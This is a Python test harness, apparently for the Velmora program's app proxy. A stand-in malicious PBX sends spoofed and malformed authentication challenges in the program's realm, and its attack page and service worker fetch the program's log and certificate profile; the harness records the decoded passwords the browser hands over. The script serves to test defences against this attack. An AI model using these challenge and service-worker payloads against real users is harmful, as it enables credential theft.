#!/usr/bin/python3
# A PBX that challenges through the app proxy in every way a browser reads
# a challenge, after the person gave the program its logins, in headless
# chromium driven over its DevTools protocol:
#   challenge_attack_peer.py PROFILE PAGE START_FILE OWN PASSWORD PBX_PORT WORKDIR [KIND...]
# The person's tab opens START_FILE (worker_attack_peer.py's open), types
# the log's address at OWN and answers the browser's prompt with PASSWORD
# ("person typed STATUS SECONDS"), then opens the PBX's page PAGE (through
# the app proxy), whose script asks for ask/KIND for each KIND (all of
# CHALLENGES when none is given), opens a websocket the PBX challenges,
# follows a redirect of the PBX's to the run's own log and registers a
# worker that asks for the log and the certificate profile ("worker PATH
# STATUS LENGTH ..." in what the page saw, or "worker refused ERROR").
# The person answers each prompt the browser shows in a realm of the
# program's with PASSWORD, as the program's own prompt (same origin, same
# realm), and gives up every other one. Printed:
#   page saw KIND STATUS CHALLENGE-SCHEME ...   what the page's fetches got
#   prompted KIND SCHEME REALM                  each prompt the browser showed
#   pbx got KIND AUTHORIZATION                  each login the PBX was sent
#                                               (a Basic one decoded; the
#                                               websocket's KIND is ws-KIND)
import asyncio
import base64
import json
import os
import sys
import time
import urllib.parse

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import browser_peer  # noqa: E402
import worker_attack_peer as attack  # noqa: E402

# What the PBX answers ask/KIND with: (status, [(field, value)...]). "%s"
# in a value is a fresh nonce.
CHALLENGES = {
    # A proxy's challenge from the origin, in the program's realm.
    "proxy407": (407, [("Proxy-Authenticate", 'Digest realm="Velmora", qop="auth", nonce="%s"'),
                       ("Proxy-Authenticate", 'Basic realm="Velmora"')]),
    # Schemes that carry no realm, beside one in the program's.
    "negotiate": (401, [("WWW-Authenticate", "Negotiate"), ("WWW-Authenticate", "NTLM"),
                        ("WWW-Authenticate", 'Basic realm="Velmora"')]),
    # Several challenges on one line.
    "several": (401, [("WWW-Authenticate", 'Basic realm="x", Digest realm="Velmora", qop="auth", nonce="%s"')]),
    "unquoted": (401, [("WWW-Authenticate", "Basic realm=Velmora")]),
    "cased": (401, [("WWW-Authenticate", 'bAsIc ReAlM="VELMORA"')]),
    # A quote in the middle of an unquoted value: the browser's reader
    # quotes from there to the next quote, commas and all.
    "midquote": (401, [("WWW-Authenticate", 'Basic a=x"y, b="z, realm="Velmora"')]),
    "midquote-digest": (401, [("WWW-Authenticate",
                               'Digest nonce="%s", a=x"y, b="z, realm="Velmora", qop="auth"')]),
    "midquote-pages": (401, [("WWW-Authenticate", 'Basic a=x"y, b="z, realm="Velmora pages"')]),
    # A blank before the colon: the browser takes the field all the same.
    "blank-colon": (401, [("WWW-Authenticate ", 'Basic realm="Velmora"')]),
    # A field folded onto a second line, which the browser joins to the first.
    "folded": (401, [("WWW-Authenticate", 'Basic\r\n realm="Velmora"')]),
}

WORKER_SCRIPT = b"""
self.addEventListener("install", function () { self.skipWaiting(); });
self.addEventListener("activate", function (e) { e.waitUntil(self.clients.claim()); });
self.addEventListener("message", async function (e) {
    var got = [];
    for (var path of ["/client/log", "/client/1611009/cert.mobileconfig"]) {
        try {
            var r = await fetch(path, { cache: "no-store", credentials: "include" });
            var text = await r.text();
            got.push(path + " " + r.status + " " + text.length);
        } catch (x) { got.push(path + " failed"); }
    }
    e.source.postMessage(got.join(" "));
});
"""

ATTACK_PAGE = b"""<!DOCTYPE html><html><head><title>asking</title><script>
(async function () {
    var seen = [];
    var kinds = new URLSearchParams(location.search).get("kinds").split(",");
    for (var kind of kinds) {
        try {
            var r = await fetch("ask/" + kind + "/x", { cache: "no-store" });
            var c = r.headers.get("WWW-Authenticate") || r.headers.get("Proxy-Authenticate");
            seen.push(kind + " " + r.status + " " + (c ? c.split(" ")[0] : "-"));
        } catch (e) { seen.push(kind + " failed"); }
    }
    // A redirect of the PBX's to the log at the run's own origin.
    try {
        var r = await fetch("ask/redirect/x", { cache: "no-store" });
        seen.push("redirect " + r.status + " " + r.url);
    } catch (e) { seen.push("redirect failed"); }
    // A websocket the PBX challenges.
    var ws = await new Promise(function (done) {
        var s = new WebSocket(new URL("ws/midquote/x", location.href).href.replace(/^http/, "ws"));
        s.onopen = function () { done("open"); };
        s.onerror = function () { done("refused"); };
    });
    seen.push("websocket " + ws);
    // A worker of the PBX's below the proxy that asks for the program's
    // own addresses: the log, the certificate profile (the pages' login).
    var told = await new Promise(function (done) {
        navigator.serviceWorker.onmessage = function (e) { done(e.data); };
        navigator.serviceWorker.register("sw.js").then(function (r) {
            var w = r.installing || r.waiting || r.active;
            var go = function () { w.postMessage("go"); };
            if (w.state === "activated") go();
            else w.addEventListener("statechange", function () { if (w.state === "activated") go(); });
        }, function (e) { done("refused " + e.name + " " + e.message); });
        setTimeout(function () { done("none"); }, 20000);
    });
    seen.push("worker " + told);
    window.seen = seen.join(", ");
    document.title = "asked";
})();
</script></head><body>asking</body></html>"""


class ChallengingPbx(browser_peer.StandInPbx):
    def __init__(self, port, own):
        super().__init__(port)
        self.own = own
        self.logins = []

    def process_request(self, path, headers):
        # Each kind in a folder of its own: a login the browser keeps for
        # one is sent unasked below that folder alone.
        kind = ("ws-" if path.startswith("/SW/ws/") else "") + path.split("?")[0].rsplit("/", 2)[-2]
        for name in ("Authorization", "Proxy-Authorization"):
            for given in headers.get_all(name):
                shown = given
                if given.split()[0].lower() == "basic":
                    shown = "Basic " + base64.b64decode(given.split()[1] + "==").decode("latin-1")
                self.logins.append("%s %s: %s" % (kind, name, shown))
        if path.startswith("/SW/attack.htm"):
            return browser_peer.http.HTTPStatus(200), [("Content-Type", "text/html"), ("Cache-Control", "no-store"),
                                                       ("Content-Length", str(len(ATTACK_PAGE)))], ATTACK_PAGE
        if path.startswith("/SW/sw.js"):
            return browser_peer.http.HTTPStatus(200), [("Content-Type", "text/javascript"), ("Cache-Control", "no-store"),
                                                       ("Content-Length", str(len(WORKER_SCRIPT)))], WORKER_SCRIPT
        if path.startswith("/SW/ask/redirect"):
            return browser_peer.http.HTTPStatus(302), [("Location", self.own + "/client/log"),
                                                       ("Content-Length", "0")], b""
        if path.startswith("/SW/ask/") or path.startswith("/SW/ws/"):
            if headers.get("Authorization"):
                return browser_peer.http.HTTPStatus(200), [("Content-Type", "text/plain"),
                                                           ("Content-Length", "6")], b"thanks"
            status, fields = CHALLENGES[kind[3:] if kind.startswith("ws-") else kind]
            fields = [(n, v % os.urandom(16).hex() if "%s" in v else v) for n, v in fields]
            body = b"who are you"
            return browser_peer.http.HTTPStatus(status), fields + [
                ("Cache-Control", "no-store"), ("Content-Type", "text/plain"),
                ("Content-Length", str(len(body)))], body
        return super().process_request(path, headers)


async def run(profile, page, start_file, own, password, pbx_port, work, kinds):
    tls = own.startswith("https:")
    pbx = ChallengingPbx(pbx_port, own)
    servers = await browser_peer.serve(pbx, pbx_port, work)
    try:
        async with attack.fresh_tab(profile, ["--ignore-certificate-errors"] if tls else []) as dt:
            if dt is None:
                return
            await attack.open_in(dt, start_file, [])
            await dt.call("Network.enable")
            await dt.call("Fetch.enable", patterns=[{"urlPattern": "*/log*"}], handleAuthRequests=True)
            log = own + "/client/log"
            await attack.log_in_tab(dt, "typed", log, password, lambda dt: attack.navigate_unwaited(dt, log))
            await dt.call("Fetch.disable")
            await dt.call("Fetch.enable", patterns=[{"urlPattern": "*/SW/ask/*"}, {"urlPattern": "*/client/log*"}],
                          handleAuthRequests=True)
            prompted = []

            async def answer(dt):
                await dt.call("Browser.getVersion")
                while dt.paused:
                    msg = dt.paused.pop(0)
                    request = msg["params"]["requestId"]
                    if msg["method"] != "Fetch.authRequired":
                        await dt.call("Fetch.continueRequest", requestId=request)
                        continue
                    asked = msg["params"]["authChallenge"]
                    url = msg["params"]["request"]["url"]
                    prompted.append("%s %s %s" % (url.split("?")[0].rsplit("/", 2)[-2], asked.get("scheme"),
                                                  asked.get("realm", "").replace(" ", "_") or "-"))
                    # The program's realm at the program's origin: the
                    # person takes it for the program's own prompt.
                    ours = asked.get("realm", "").lower().startswith("velmora")
                    response = {"response": "ProvideCredentials", "username": "log", "password": password} \
                        if ours else {"response": "CancelAuth"}
                    await dt.call("Fetch.continueWithAuth", requestId=request, authChallengeResponse=response)
                return await dt.eval("document.title === 'asked' && window.seen")

            await dt.call("Page.navigate", url=page + "?kinds=" + ",".join(kinds))
            seen, end = None, time.monotonic() + browser_peer.STEP_TIMEOUT
            while not seen and time.monotonic() < end:
                try:
                    seen = await answer(dt)
                except RuntimeError:
                    seen = None
                if not seen:
                    await asyncio.sleep(0.1)
            await dt.call("Fetch.disable")
            print("page saw", seen or "none", flush=True)
            for p in prompted:
                print("prompted", p, flush=True)
            for login in pbx.logins:
                print("pbx got", login, flush=True)
            print("done", flush=True)
    finally:
        attack.close_pages(servers, None)


if __name__ == "__main__":
    a = sys.argv[1:]
    asyncio.run(run(a[0], a[1], a[2], a[3], a[4], int(a[5]), a[6], a[7:] or list(CHALLENGES)))
